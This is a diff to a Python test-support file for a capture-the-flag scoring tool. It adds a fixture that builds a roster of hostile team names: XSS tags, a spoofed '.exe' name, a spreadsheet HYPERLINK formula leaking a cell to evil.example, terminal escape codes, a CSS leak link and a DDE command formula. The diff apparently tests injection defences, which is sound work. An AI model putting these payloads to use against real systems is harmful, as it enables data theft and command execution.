@@ -15,6 +15,7 @@ REPO = Path(__file__).resolve().parents[2]
 sys.path[:0] = [str(REPO / "tools"), str(REPO / "tests/support")]
 from build_facts import FACTS  # noqa: E402
 from ci_rule import missing  # noqa: E402,F401 (for the tests)
+from vexmor_event import decoys, derive  # noqa: E402
 
 LENGTH = FACTS["signal_length"]
 
@@ -84,3 +85,22 @@ def ctfd_team_row(ident, name):
 # GZCTF's list of a game's submissions.
 def gzctf_submission(team, answer, time, status="Accepted", user="player", challenge="vexmor"):
     return {"answer": answer, "status": status, "time": time, "user": user, "team": team, "challenge": challenge}
+
+
+HOSTILE = ["<img src=x onerror=alert(1)>", "</svg><script>alert(2)</script>", "Evil\u202eteam.exe",
+           '=HYPERLINK("http://evil.example/?"&A1,"click")', "Evil\x1b]0;owned\x07\x1b[2J",
+           '<link rel="stylesheet" href="http://127.0.0.1:9/leak.css">', "+cmd|' /C calc'!A0", "Plain"]
+
+
+def hostile_event(tmp_path, key):
+    """A roster of hostile names, each submitting the next one's signal (a
+    ring of them all) and the next one's decoy."""
+    roster = write(tmp_path / "teams.txt", "\n".join(HOSTILE) + "\n")
+    teams = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=HOSTILE)
+    made = decoys.Decoys(key.read_bytes(), b"vexmor{*}", teams, 1)
+    rows = []
+    for n, team in enumerate(teams):
+        following = teams[(n + 1) % len(teams)]
+        rows += [(team.name, following.signal.decode(), f"2025-06-21T10:{n:02d}:00Z"),
+                 (team.name, made.of[following.slot, 1].decode(), f"2025-06-21T11:{n:02d}:00Z")]
+    return roster, csv_file(tmp_path / "s.csv", ["team", "signal", "date"], rows)
